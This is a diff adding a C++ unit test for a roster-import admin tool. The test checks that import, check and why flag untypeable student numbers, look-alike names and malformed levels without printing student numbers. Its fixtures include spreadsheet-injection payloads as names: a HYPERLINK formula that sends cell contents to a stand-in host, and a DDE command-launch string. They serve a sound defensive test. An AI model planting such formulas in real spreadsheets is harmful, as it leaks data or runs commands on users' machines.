@@ -273,6 +273,145 @@ TEST_P(AdminTest, WhySaysWhatTheGateDoesWithOneName)
         << failed.all().toStdString();
 }
 
+// What the gate cannot match, as import, check and why say it of one roster: each untypeable
+// student number, formula cell and look-alike pair, named by line, by name, and for one name;
+// never with a student number.
+TEST_P(AdminTest, WhatTheGateCannotMatchIsSaidBeforeItHurts)
+{
+    init();
+    fixture->exec("INSERT INTO user_info VALUES ('Alice', 'Al-00001', 1);");   // a name already there
+    struct Case
+    {
+        const char *label;
+        std::vector<std::pair<QString, QString>> rows;   // name and student number; level 1
+        QString import;   // its entry in import's warning: %1 and %2 the rows' lines
+        QString check;    // its entry in check's warning: %1 and %2 the names, either order
+        QString whyName = {};
+        int whyStatus = 0;
+        QStringList why = {};
+    };
+    const QString untypeable = QStringLiteral(": it cannot be typed in the password box, which takes printable ASCII only "
+                                              "(the input method is off there): ");
+    const QString another = QStringLiteral(": another record, which a person would take for this one\n");
+    const QString invisible = QStringLiteral("invisible characters (zero-width spaces and the like)");
+    const QString nfd = QStringLiteral("composed against decomposed letters, NFC against NFD");
+    const QString scientific = QStringLiteral("scientific notation: the spreadsheet changed the number");
+    const std::vector<Case> cases = {
+        {"full-width digits", {{QStringLiteral("full"), QStringLiteral("２０２５０００５")}},
+         QStringLiteral("line %1 (full-width digits)"), QStringLiteral("%1 (full-width digits)"), QStringLiteral("full"), 1,
+         {QStringLiteral("number    8 characters, not shown") + untypeable + QStringLiteral("full-width digits\n"),
+          QStringLiteral("result    \"full\" cannot log in: its student number cannot be typed\n")}},
+        {"a line break", {{QStringLiteral("break"), QStringLiteral("2025\n005")}},
+         QStringLiteral("line %1 (a line break)"), QStringLiteral("%1 (a line break)"), QStringLiteral("break"), 1,
+         {QStringLiteral("number    8 characters, not shown") + untypeable + QStringLiteral("a line break\n")}},
+        {"Excel's notation", {{QStringLiteral("sci"), QStringLiteral("2.02E+07")}},
+         QStringLiteral("line %1 (") + scientific + u')', QStringLiteral("%1 (") + scientific + u')', QStringLiteral("sci"), 1,
+         {QStringLiteral("number    8 characters, not shown") + untypeable + scientific + u'\n'}},
+        {"Calc's notation", {{QStringLiteral("sci2"), QStringLiteral("2.025E7")}},
+         QStringLiteral("line %1 (") + scientific + u')', QStringLiteral("%1 (") + scientific + u')'},
+        {"HYPERLINK", {{QStringLiteral("=HYPERLINK(\"http://x.test/?\"&B3&B4,\"点我\")"), QStringLiteral("Hy-00001")}},
+         QStringLiteral("line %1 (the name)"), QStringLiteral("%1 (the name)")},
+        {"DDE", {{QStringLiteral("+cmd|' /C calc'!A0"), QStringLiteral("Dd-00001")}},
+         QStringLiteral("line %1 (the name)"), QStringLiteral("%1 (the name)")},
+        {"a formula number", {{QStringLiteral("sum"), QStringLiteral("=1+2")}},
+         QStringLiteral("line %1 (the student number)"), QStringLiteral("%1 (the student number)")},
+        {"a zero-width space", {{QStringLiteral("张三\u200B"), QStringLiteral("Zs-00001")}, {QStringLiteral("张三"), QStringLiteral("Zs-00002")}},
+         QStringLiteral("line %2 \"张三\" (like line %1 \"张三\\u200b\": ") + invisible + u')',
+         QStringLiteral("%2 (like %1: ") + invisible + u')', QStringLiteral("张三"), 0,
+         {QStringLiteral("similar   \"张三\\u200b\" (") + invisible + u')' + another}},
+        {"a full-width blank", {{QStringLiteral("王 小明"), QStringLiteral("Wx-00001")}, {QStringLiteral("王\u3000小明"), QStringLiteral("Wx-00002")}},
+         QStringLiteral("line %2 \"王\u3000小明\" (like line %1 \"王 小明\": blanks of another kind (a full-width or no-break "
+                        "blank against an ASCII one))"),
+         QStringLiteral("%2 (like %1: blanks of another kind (a full-width or no-break blank against an ASCII one))"),
+         QStringLiteral("王小明"), 1,
+         {QStringLiteral("similar   \"王 小明\" (blanks)\n"), QStringLiteral("similar   \"王\u3000小明\" (blanks)\n")}},
+        {"NFD beside NFC", {{QStringLiteral("Jos\u00E9"), QStringLiteral("Jo-00001")}, {QStringLiteral("Jose\u0301"), QStringLiteral("Jo-00002")}},
+         QStringLiteral("line %2 \"Jose\u0301\" (like line %1 \"Jos\u00E9\": ") + nfd + u')', QStringLiteral("%2 (like %1: ") + nfd + u')',
+         QStringLiteral("Jos\u00E9"), 0, {QStringLiteral("similar   \"Jose\u0301\" (") + nfd + u')' + another}},
+        {"a name of the table", {{QStringLiteral("alice"), QStringLiteral("Al-00002")}},
+         QStringLiteral("line %1 \"alice\" (like \"Alice\" of the table: letter case)"),
+         QStringLiteral("%2 (like %1: letter case)"), QStringLiteral("alice"), 0,
+         {QStringLiteral("similar   \"Alice\" (letter case)") + another}},
+    };
+    const auto quoted = [](const QString &field) { return u'"' + QString(field).replace(u'"', QStringLiteral("\"\"")) + u'"'; };
+    QString csv = QStringLiteral("姓名,学生证号,等级\n");
+    std::vector<std::vector<int>> lines;
+    int line = 2;
+    for (const Case &c : cases) {
+        lines.emplace_back();
+        for (const auto &[name, number] : c.rows) {
+            lines.back().push_back(line);
+            line += 1 + int(number.count(u'\n'));
+            csv += quoted(name) + u',' + quoted(number) + QStringLiteral(",1\n");
+        }
+    }
+    const ToolRun imported = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("term.csv"), csv.toUtf8())});
+    EXPECT_EQ(imported.status, 0) << imported.all().toStdString();
+    const ToolRun checked = tool({QStringLiteral("check")});
+    EXPECT_EQ(checked.status, 0) << checked.all().toStdString();
+    for (size_t i = 0; i < cases.size(); ++i) {
+        const Case &c = cases[i];
+        SCOPED_TRACE(c.label);
+        QString import = c.import;
+        for (const int l : lines[i])
+            import = import.arg(l);
+        EXPECT_TRUE(imported.out.contains(import)) << import.toStdString() << "\n" << imported.out.toStdString();
+        // The table's order is the server's: a pair may be named either way round.
+        const auto shown = [](const QString &name) {
+            QString s;
+            for (const QChar ch : name)
+                s += ch.category() == QChar::Other_Format ? QStringLiteral("\\u%1").arg(ch.unicode(), 4, 16, QLatin1Char('0')) : QString(ch);
+            return u'"' + s.left(30) + (s.size() > 30 ? QStringLiteral("…") : QString()) + u'"';
+        };
+        QStringList names;
+        for (const auto &row : c.rows)
+            names << shown(row.first);
+        if (names.size() == 1)
+            names << shown(QStringLiteral("Alice"));
+        const bool pair = c.check.contains(QStringLiteral("%2"));
+        const QString check = pair ? c.check.arg(names[0], names[1]) : c.check.arg(names[0]);
+        const QString swapped = pair ? c.check.arg(names[1], names[0]) : check;
+        EXPECT_TRUE(checked.out.contains(check) || checked.out.contains(swapped))
+            << check.toStdString() << "\n" << checked.out.toStdString();
+        if (c.whyName.isNull())
+            continue;
+        const ToolRun why = tool({QStringLiteral("why"), c.whyName});
+        EXPECT_EQ(why.status, c.whyStatus) << why.all().toStdString();
+        for (const QString &says : c.why)
+            EXPECT_TRUE(why.out.contains(says)) << says.toStdString() << "\n" << why.out.toStdString();
+        for (const Case &other : cases) {
+            for (const auto &row : other.rows)
+                EXPECT_FALSE(why.all().contains(row.second)) << "a student number shown: " << why.all().toStdString();
+        }
+    }
+    for (const Case &c : cases) {
+        for (const auto &row : c.rows) {
+            EXPECT_FALSE(imported.all().contains(row.second)) << "a student number shown: " << imported.all().toStdString();
+            EXPECT_FALSE(checked.all().contains(row.second)) << "a student number shown: " << checked.all().toStdString();
+        }
+    }
+
+    // A level a person would not see as wrong: import refuses it, check and why say what is in it.
+    const ToolRun levels = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("levels.csv"),
+                                                                     "姓名,学生证号,等级\nl1,1,３\nl2,1,3.0\nl3,1, 2\n")});
+    EXPECT_EQ(levels.status, 1) << levels.all().toStdString();
+    fixture->exec("DROP TABLE user_info;"
+                  "CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
+                  "INSERT INTO user_info VALUES ('l1', 'L1', '３'), ('l2', 'L2', '3.0'), ('l3', 'L3', ' 2');");
+    const ToolRun levelCheck = tool({QStringLiteral("check")});
+    const ToolRun levelWhy = tool({QStringLiteral("why"), QStringLiteral("l2")});
+    for (const auto &[run, says] : std::vector<std::pair<const ToolRun *, QString>>{
+             {&levels, QStringLiteral(":2: level \"３\" is not a 32-bit integer: it has full-width digits (write 3)\n")},
+             {&levels, QStringLiteral(":3: level \"3.0\" is not a 32-bit integer: it has a decimal point (write 3)\n")},
+             {&levels, QStringLiteral(":4: level \" 2\" is not a 32-bit integer: it has blanks at the start or end (write 2)\n")},
+             {&levelCheck, QStringLiteral("3 record(s) with a level that does not read as a 32-bit integer are always refused: "
+                                          "\"l1\" (it has full-width digits (write 3)), \"l2\" (it has a decimal point (write 3)), "
+                                          "\"l3\" (it has blanks at the start or end (write 2))\n")},
+             {&levelWhy, QStringLiteral("the window says 连接数据库出错！; it has a decimal point (write 3)\n")},
+         })
+        EXPECT_TRUE(run->all().contains(says)) << says.toStdString() << "\n" << run->all().toStdString();
+}
+
 // A table with records of which none can ever log in turns every user away: a problem, not healthy.
 TEST_P(AdminTest, NoRecordThatCanLogInIsAProblem)
 {
